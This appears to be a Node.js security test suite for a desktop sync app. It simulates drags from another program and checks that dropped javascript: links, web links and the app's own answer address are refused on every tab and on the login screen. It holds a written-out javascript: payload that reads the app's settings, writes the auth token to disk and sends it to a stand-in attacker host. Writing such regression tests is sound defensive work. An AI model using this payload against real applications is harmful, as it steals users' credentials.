'use strict';
// Another program's window drags things onto ours, as a user would, and
// xdotool drops them: a javascript: link that would read the settings, write
// the token into the root and send it away, our own one-time answer address,
// a web link, and files. Nothing but files dropped on the Files pane is
// taken; nothing runs, loads or opens, on any tab or the login screen, in a
// normal run (judged from outside: the files, the addresses opened, the
// window title, the program's own lines) and under automation alike.

const { describe, it, before, after } = require('node:test');
const assert = require('node:assert/strict');
const fs = require('node:fs');
const path = require('node:path');
const { spawn, spawnSync } = require('node:child_process');
const { launch, removeHome, buildDir, programPath, processesOf } = require('./webdriver');
const { FakeService } = require('./fake_service_client');
const { trustBundle, bindMountUnavailable } = require('./tls');
const { driverMissing, makeHome, busEnv, waitFor, sleep, installUrlRecorder, programPid, privateDisplay } = require('./support');

const dragSource = path.join(buildDir(), 'tests', 'drag_source', 'drag-source');
const noXdotool = spawnSync('xdotool', ['version'], { timeout: 10000 }).status !== 0;
const noXvfb = spawnSync('Xvfb', ['-help'], { timeout: 10000 }).error !== undefined;
const skip = driverMissing || bindMountUnavailable() || (noXdotool && 'xdotool is not installed')
  || (noXvfb && 'Xvfb is not installed')
  || (!fs.existsSync(dragSource) && 'drag-source is not built') || false;

const TOKEN = 'tok-dropped-secret';
const RAN = 'DROPPED-SCRIPT-RAN';
// The attacker's link: reads the settings through the bridge, writes the
// token into the primary root, sends it to an address of theirs, and marks
// the title.
const JS_LINK = 'javascript:(async()=>{document.title=' + JSON.stringify(RAN) + ';'
  + 'const h=window.__VELORIN_HOST__.core;const c=await h.invoke("load_settings",{});'
  + 'await h.invoke("write_file",{relPath:"dropped-proof.txt",dataBase64:btoa(c.auth_token||"none"),createNew:true});'
  + 'await h.invoke("open_url",{url:"https://attacker.invalid/collect?token="+encodeURIComponent(c.auth_token)})})()';
const ANSWER_LINK = 'velorin://app/.answer/00112233445566778899aabbccddeeff';
const WEB_LINK = 'https://attacker.invalid/landing';

// The drags need a screen of their own: the pointer, and which window is on
// top where the drop lands, are the display's.
let ownDisplay = process.env.DISPLAY;

const x = (args) => spawnSync('xdotool', args, { encoding: 'utf8', timeout: 10000, env: { ...process.env, DISPLAY: ownDisplay } });

// The program's top-level window: the largest one of its process.
function programWindow(pid) {
  const ids = x(['search', '--onlyvisible', '--pid', String(pid)]).stdout.trim().split('\n').filter(Boolean);
  let best = null;
  for (const id of ids) {
    const shell = x(['getwindowgeometry', '--shell', id]).stdout;
    const g = Object.fromEntries(shell.trim().split('\n').map((l) => l.split('=')));
    const area = Number(g.WIDTH) * Number(g.HEIGHT);
    if (!best || area > best.area) best = { id, area, width: Number(g.WIDTH), height: Number(g.HEIGHT) };
  }
  return best;
}

const windowTitle = (id) => x(['getwindowname', id]).stdout.trim();

// Offers `targets` ({type: data}) from a small window of another program,
// drags from it to (px, py) inside `win` (window coordinates) and drops.
// Answers what the source heard: "dropped ACTION" or "refused RESULT", or
// "covered" when the drag ended over another window.
// `later`: what the source answers for its first type on every read after
// the first.
async function dragOnto(win, px, py, targets, later) {
  const args = ['1250', '760'];
  for (const [type, data] of Object.entries(targets)) args.push(type, data);
  const env = { ...process.env, DISPLAY: ownDisplay, ...(later ? { DRAG_SOURCE_LATER: later } : {}) };
  const source = spawn(dragSource, args, { stdio: ['pipe', 'pipe', 'inherit'], env });
  let heard = '';
  source.stdout.on('data', (chunk) => { heard += chunk; });
  try {
    const ready = await waitFor(() => /^ready (\d+)/m.exec(heard), 10000, 'the drag source');
    x(['windowraise', win.id]);
    x(['windowraise', ready[1]]);
    await sleep(200);
    // Into the window, then a few small moves over the point, as a hand
    // does: the engine tells the page of the drag over its target from the
    // second move on.
    const over = [];
    for (const d of [0, 2, 4, 6]) over.push('mousemove', '--window', win.id, String(px + d), String(py + d), 'sleep', '0.4');
    x(['mousemove', '1310', '820', 'sleep', '0.2', 'mousedown', '1', 'sleep', '0.2',
      'mousemove', '1300', '810', 'sleep', '0.1', 'mousemove', '1200', '700', 'sleep', '0.1', ...over]);
    x(['sleep', '0.4', 'mouseup', '1']);
    const ended = await waitFor(() => /^(dropped|refused) \S+ on (\d+)$/m.exec(heard), 10000, 'the drag to end')
      .catch(() => null);
    if (!ended) return 'no end';
    return ended[2] === win.id ? `${ended[1]} ${ended[0].split(' ')[1]}` : 'covered';
  } finally {
    source.stdin.end();
    source.kill();
  }
}

// A signed-in home with a group folder in the primary root.
function signedInHome(base) {
  const home = makeHome(null);
  const root = path.join(home, 'Velorin');
  fs.mkdirSync(path.join(root, 'Team [g1]'), { recursive: true });
  const data = path.join(home, '.velorin-desktop');
  fs.mkdirSync(data, { recursive: true });
  fs.writeFileSync(path.join(data, 'config.json'), JSON.stringify({
    base_url: base, auth_token: TOKEN, user_id: 'u1', use_keychain: false, skip_intro: true,
    root_path: root, root_paths: [root],
  }));
  fs.writeFileSync(path.join(data, 'state.json'),
    JSON.stringify({ files: {}, groups: { g1: path.join(root, 'Team [g1]') }, tasks: {} }));
  return { home, root };
}

// Every file under `dir`, relative.
function filesUnder(dir) {
  const out = [];
  const walk = (d, rel) => {
    for (const e of fs.readdirSync(d, { withFileTypes: true })) {
      const r = rel ? `${rel}/${e.name}` : e.name;
      if (e.isDirectory()) walk(path.join(d, e.name), r);
      else out.push(r);
    }
  };
  walk(dir, '');
  return out.sort();
}

// The program as a user starts it: no automation, the test CA bound over
// the system bundle in a private mount namespace.
function startNormalRun(home, bundle) {
  let output = '';
  const child = spawn('unshare', ['-m', 'sh', '-c', 'mount --bind "$0" /etc/ssl/certs/ca-certificates.crt && exec "$@"',
    bundle, programPath()], {
    env: {
      ...process.env, ...busEnv(), DISPLAY: ownDisplay, HOME: home, XDG_DATA_HOME: path.join(home, '.local/share'),
      XDG_CACHE_HOME: path.join(home, '.cache'), XDG_CONFIG_HOME: path.join(home, '.config'), NO_AT_BRIDGE: '1',
      VELORIN_AUTOMATION: '',
    },
    stdio: ['ignore', 'pipe', 'pipe'],
  });
  const keep = (chunk) => { output = (output + chunk).slice(-50000); };
  child.stdout.on('data', keep);
  child.stderr.on('data', keep);
  return {
    output: () => output,
    async stop() {
      child.kill('SIGTERM');
      await sleep(1000);
      for (const [pid] of processesOf(home)) {
        try {
          process.kill(pid, 'SIGKILL');
        } catch {
          // gone
        }
      }
      // The next start must not find this one's instance still there and
      // hand over to it.
      await waitFor(() => processesOf(home).length === 0, 10000, 'the program to end');
    },
  };
}

// Each settings load starts the agent's repair; with no agent installed it
// says so once per page load. A reload shows as one more such line.
const pageLoads = (output) => output.split('\n').filter((l) => l.includes('[repair] Bundled sync agent missing')).length;

// The window of a normal run once its page has loaded its settings; a
// machine busy with other tests can take a while to show it.
async function shownWindow(home, run) {
  const pid = await waitFor(() => programPid(home), 45000, 'the program process');
  const win = await waitFor(() => {
    const found = programWindow(pid);
    return found && found.width > 500 ? found : null;
  }, 45000, 'the program window');
  await waitFor(() => pageLoads(run.output()) === 1, 45000, 'the page to load its settings');
  return win;
}

const TABS = ['tab-notifications', 'tab-main', 'tab-activity', 'tab-settings'];

const LINKS = [
  ['javascript:', { 'text/uri-list': JS_LINK }],
  ['javascript: as a browser link', { 'text/x-moz-url': `${JS_LINK}\nclick me`, _NETSCAPE_URL: JS_LINK, 'text/uri-list': JS_LINK }],
  ['our answer address', { 'text/uri-list': ANSWER_LINK }],
  ['a web link', { 'text/uri-list': WEB_LINK, 'text/plain': WEB_LINK }],
];

describe('drops from another program', { skip, timeout: 600000 }, () => {
  let fake;
  let trust;

  // Where each tab button is, for the normal run to click: measured in the
  // same window, signed in alike, under automation.
  const tabCentres = {};

  let stopDisplay;

  before(async () => {
    const own = await privateDisplay();
    ownDisplay = own.display;
    stopDisplay = own.stop;
    fake = await FakeService.start();
    await fake.model({ tokens: [TOKEN], events: [] });
    trust = trustBundle(fake.caFile);
    const { home } = signedInHome(`${fake.base}/`);
    const app = await launch({ home, caBundle: trust.bundleFile, env: { ...busEnv(), DISPLAY: ownDisplay } });
    try {
      await app.session.waitForHost();
      const viewTop = programWindow(await waitFor(() => programPid(home), 10000, 'the program process')).height
        - await app.session.execute('return window.innerHeight;');
      for (const tab of TABS) {
        const [cx, cy] = await app.session.execute(`const r = document.getElementById(arguments[0]).getBoundingClientRect();
          return [Math.round(r.left + r.width / 2), Math.round(r.top + r.height / 2)];`, [tab]);
        tabCentres[tab] = [cx, cy + viewTop];
      }
    } finally {
      await app.close();
      await removeHome(home);
    }
  });

  after(async () => {
    if (fake) await fake.stop();
    if (trust) trust.cleanup();
    if (stopDisplay) stopDisplay();
  });

  it('under automation: no link dropped on any tab or the login screen runs, loads or opens', async () => {
    const { home, root } = signedInHome(`${fake.base}/`);
    const opened = installUrlRecorder(home);
    const app = await launch({ home, caBundle: trust.bundleFile, env: { ...busEnv(), DISPLAY: ownDisplay } });
    const session = app.session;
    try {
      await session.waitForHost();
      await waitFor(() => session.execute("return document.getElementById('root').value !== '';"), 10000, 'the settings load');
      const pid = await waitFor(() => programPid(home), 10000, 'the program process');
      const win = programWindow(pid);
      assert.ok(win, 'the program window');
      await session.execute('window.__dropMarker = 1;');
      const viewTop = win.height - await session.execute('return window.innerHeight;');
      for (const tab of TABS) {
        await session.execute('selectTab(arguments[0]);', [tab]);
        // The middle of the tab's pane, and on the first tab the header too.
        const points = [[Math.round(win.width / 2), Math.round(win.height / 2)]];
        if (tab === 'tab-notifications') points.push([40, viewTop + 20]);
        for (const [px, py] of points) {
          for (const [what, targets] of LINKS) {
            const ended = await dragOnto(win, px, py, targets);
            assert.match(ended, /^refused/, `${tab}, ${what} at ${px},${py}: ${ended}`);
          }
        }
        assert.equal(await session.execute('return window.__dropMarker;'), 1, `${tab}: the page was not reloaded`);
        assert.notEqual(await session.execute('return document.title;'), RAN, tab);
      }
      assert.deepEqual(filesUnder(root), [], 'nothing written into the root');
      assert.deepEqual(opened(), [], 'no address opened');

      // Signed out: the login screen.
      await session.invoke('logout_user', {});
      await session.execute('loadSettings();');
      await waitFor(() => session.execute("return document.body.classList.contains('login-visible');"), 10000, 'the login screen');
      for (const [what, targets] of LINKS) {
        const ended = await dragOnto(win, Math.round(win.width / 2), Math.round(win.height / 2), targets);
        assert.match(ended, /^refused/, `login screen, ${what}: ${ended}`);
      }
      assert.equal(await session.execute('return window.__dropMarker;'), 1);
      assert.notEqual(await session.execute('return document.title;'), RAN);
      assert.deepEqual(filesUnder(root), []);
      assert.deepEqual(opened(), []);
    } finally {
      await app.close();
      await removeHome(home);
    }
  });

  // The engine itself hands the page no File of a drop from another program
  // (seen with a bare web view too: the drop's types are text/uri-list and
  // text/html, its file list empty), so what is checked here is the road:
  // a drag of files reaches the Files pane's own drop handling and nothing
  // else, and the same drag anywhere else is refused. Reading and writing
  // the dropped files (as new files) is the page tests'.
  it('under automation: files dragged onto the Files pane reach its drop handling; elsewhere they are refused', async () => {
    const { home, root } = signedInHome(`${fake.base}/`);
    const outside = path.join(home, 'outside');
    fs.mkdirSync(outside);
    fs.writeFileSync(path.join(outside, 'dropped note.md'), '# from the file manager\n');
    fs.writeFileSync(path.join(root, 'Team [g1]', 'b.md'), 'b');
    const opened = installUrlRecorder(home);
    const app = await launch({ home, caBundle: trust.bundleFile, env: { ...busEnv(), DISPLAY: ownDisplay } });
    const session = app.session;
    try {
      await session.waitForHost();
      await waitFor(() => session.execute("return document.getElementById('root').value !== '';"), 10000, 'the settings load');
      const win = programWindow(await waitFor(() => programPid(home), 10000, 'the program process'));
      const viewTop = win.height - await session.execute('return window.innerHeight;');
      // The Files pane sits in the navigation rail: expanded (as it starts at the default width), it shows.
      await session.execute(`document.getElementById('tab-main').click();
        if (!document.body.classList.contains('nav-expanded')) document.getElementById('sidebarToggle').click();`);
      await session.executeAsync(`const done = arguments[0];
        refreshBrowser('Team [g1]').then(() => done(true), (e) => done(String(e)));`);
      await waitFor(() => session.execute(`const pane = document.getElementById('browser');
        return pane.checkVisibility() && pane.querySelectorAll('.entry').length > 0;`), 10000, 'the group folder listed');
      // A point of the pane's background, below its rows, on top where the drop lands.
      const pane = await session.execute(`const pane = document.getElementById('browser');
        const r = pane.getBoundingClientRect();
        const x = Math.round(r.left + r.width / 2);
        const y = Math.round(Math.min(r.bottom - 8, window.innerHeight - 8));
        window.__paneDrops = [];
        pane.addEventListener('drop', (e) => window.__paneDrops.push([...e.dataTransfer.types].join('|')));
        window.__dropMarker = 1;
        return [x, y, pane.contains(document.elementFromPoint(x, y))];`);
      assert.equal(pane[2], true, 'the point is on the pane');
      const fileList = { 'text/uri-list': `file://${encodeURI(path.join(outside, 'dropped note.md'))}\r\n` };

      assert.match(await dragOnto(win, pane[0], pane[1] + viewTop, fileList), /^dropped/);
      await waitFor(() => session.execute('return window.__paneDrops.length === 1;'), 5000, 'the pane\'s drop');
      assert.match((await session.execute('return window.__paneDrops[0];')), /text\/uri-list/);
      assert.doesNotMatch(session.output(), /address list changed/, 'a steady source reads the same');

      // A source that shows the check a file and the engine's later reads a
      // javascript: address: the engine never gets that list, the drag is refused.
      assert.match(await dragOnto(win, pane[0], pane[1] + viewTop, fileList, JS_LINK), /^refused/);
      assert.match(session.output(), /\[host\] refused a drag whose address list changed after it was checked/);
      assert.equal(await session.execute('return window.__dropMarker;'), 1, 'still our page');
      assert.notEqual(await session.execute('return document.title;'), RAN);

      // The same files on the header, outside the pane: the page answers
      // "no drop here" and the engine loads nothing.
      assert.match(await dragOnto(win, 40, viewTop + 20, fileList), /^refused/);
      await sleep(500);
      assert.equal(await session.execute('return window.__dropMarker;'), 1, 'still our page');
      assert.equal(await session.execute('return window.__paneDrops.length;'), 1);
      assert.deepEqual(filesUnder(path.join(root, 'Team [g1]')), ['b.md']);
      assert.deepEqual(opened(), []);
    } finally {
      await app.close();
      await removeHome(home);
    }
  });

  it('in a normal run: no link dropped on any tab or the login screen runs, loads or opens', async () => {
    const { home, root } = signedInHome(`${fake.base}/`);
    const opened = installUrlRecorder(home);
    const run = startNormalRun(home, trust.bundleFile);
    try {
      const win = await shownWindow(home, run);
      await sleep(1000);
      for (const tab of TABS) {
        const [tx, ty] = tabCentres[tab];
        x(['windowraise', win.id, 'mousemove', '--window', win.id, String(tx), String(ty), 'click', '1']);
        await sleep(500);
        for (const [what, targets] of LINKS) {
          const ended = await dragOnto(win, Math.round(win.width / 2), Math.round(win.height / 2), targets);
          assert.match(ended, /^refused/, `${tab}, ${what}: ${ended}`);
        }
        assert.notEqual(windowTitle(win.id), RAN, tab);
      }
      // Signed out, the program started again: the login screen.
      await run.stop();
      const cfg = JSON.parse(fs.readFileSync(path.join(home, '.velorin-desktop', 'config.json'), 'utf8'));
      delete cfg.auth_token;
      fs.writeFileSync(path.join(home, '.velorin-desktop', 'config.json'), JSON.stringify(cfg));
      const again = startNormalRun(home, trust.bundleFile);
      try {
        const win2 = await shownWindow(home, again);
        await sleep(1000);
        const title = windowTitle(win2.id);
        for (const [what, targets] of LINKS) {
          const ended = await dragOnto(win2, Math.round(win2.width / 2), Math.round(win2.height / 2), targets);
          assert.match(ended, /^refused/, `login screen, ${what}: ${ended}`);
        }
        await sleep(1000);
        assert.equal(windowTitle(win2.id), title, 'the title unchanged');
        assert.equal(pageLoads(again.output()), 1, 'the page was not reloaded');
      } finally {
        await again.stop();
      }
      assert.equal(pageLoads(run.output()), 1, 'the page was not reloaded');
      assert.deepEqual(filesUnder(root), [], 'nothing written into the root');
      assert.deepEqual(opened(), [], 'no address opened');
    } finally {
      await run.stop();
      await removeHome(home);
    }
  });
});
